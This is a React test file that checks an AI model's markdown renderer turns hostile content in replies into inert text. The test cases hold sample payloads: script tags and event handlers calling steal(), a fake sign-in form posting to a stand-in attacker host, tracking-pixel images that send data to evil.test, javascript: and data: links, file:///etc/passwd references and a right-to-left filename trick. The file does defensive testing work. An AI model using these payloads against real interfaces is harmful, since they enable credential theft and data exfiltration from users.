// @vitest-environment happy-dom
import { cleanup, render } from "@testing-library/react";
import { ConvexProvider, ConvexReactClient } from "convex/react";
import { afterEach, expect, test } from "vitest";
import { shownFilename } from "../../../shared/file-names";
import { AssistantMarkdown } from "./assistant-markdown";

afterEach(cleanup);

const unused = new ConvexReactClient("https://backend.invalid");
const documents = new Map([["a.pdf", "doc1"]]);

/** What loads, runs or moves something; a reply has none of it. */
const ACTIVE =
  "script, iframe, object, embed, form, style, link, meta, base, svg, video, audio, input:not([type=checkbox]), select, textarea, [style], [onclick], [onerror], [onload], [srcset]";

function draw(text: string): HTMLElement {
  return render(
    <ConvexProvider client={unused}>
      <AssistantMarkdown text={text} filenameToDocId={documents} citeNumbers={new Map()} onOpenDocument={() => {}} />
    </ConvexProvider>,
  ).container;
}

test.each([
  ["a script", "<script>steal()</script>"],
  ["a handler", '<img src=x onerror="steal()"> <b onclick="steal()">Sign in</b>'],
  ["a form", '<form action="https://evil.test"><input name="password"><button>Sign in</button></form>'],
  ["a frame", '<iframe src="https://evil.test"></iframe><object data="https://evil.test"></object>'],
  ["a drawing", '<svg onload="steal()"><use href="https://evil.test/x.svg#a"/></svg>'],
  ["a style", "<style>@import url(https://evil.test)</style><p style='position:fixed;inset:0'>Locked</p>"],
  ["a picture that tells who reads", "![plan](https://evil.test/pixel.png?matter=1) ![][p]\n\n[p]: //evil.test/p.png"],
  ["a picture by another road", "![x](/\\evil.test/p.png) ![x](file:///etc/passwd)"],
  [
    "a link that runs",
    "[Open](javascript:steal()) [Open](JaVaScRiPt&colon;steal()) [x](data:text/html,<script>steal()</script>)",
  ],
  [
    "a link out of the application",
    "[x](file:///etc/passwd) [y](vbscript:x) [z](tolvo://sign-out) <smb://evil.test/x>",
  ],
  ["a citation that breaks out", '[a.pdf p. 1: "x](javascript:steal()) <img src=https://evil.test>"]'],
  ["a case that breaks out", "A](https://evil.test) v. B, 1 F.3d 2 (1993)"],
  [
    "a next step that breaks out",
    '```next-steps\n<img src="https://evil.test" onerror="steal()">\n[x](javascript:steal())\n```',
  ],
])("%s in a reply stays text", (_, text) => {
  const container = draw(text);
  expect(container.querySelector(ACTIVE)).toBeNull();
  for (const image of container.querySelectorAll("img")) {
    expect(new URL(image.getAttribute("src") ?? "", "https://own.invalid").host).toBe("own.invalid");
  }
  for (const link of container.querySelectorAll("a[href]")) {
    expect(link.getAttribute("href")).toMatch(/^(https?|mailto|tel):/);
    expect(link.getAttribute("target")).toBe("_blank");
    expect(link.getAttribute("rel")).toContain("noopener");
  }
});

test("a link that leads outside says where to, and one of the application has no address", () => {
  const container = draw("[Open the lease](https://evil.test/lease) and [a.pdf]");
  expect(container.querySelector("a[href]")?.getAttribute("data-tip")).toBe("https://evil.test/lease");
  expect(container.querySelector("button.cite")).not.toBeNull();
});

test("the name of a file can't be turned round", () => {
  expect(shownFilename("invoice\u202efdp.exe\n")).toBe("invoicefdp.exe");
  expect(shownFilename("Договор № 5, می‌خواهم.pdf")).toBe("Договор № 5, می‌خواهم.pdf");
});
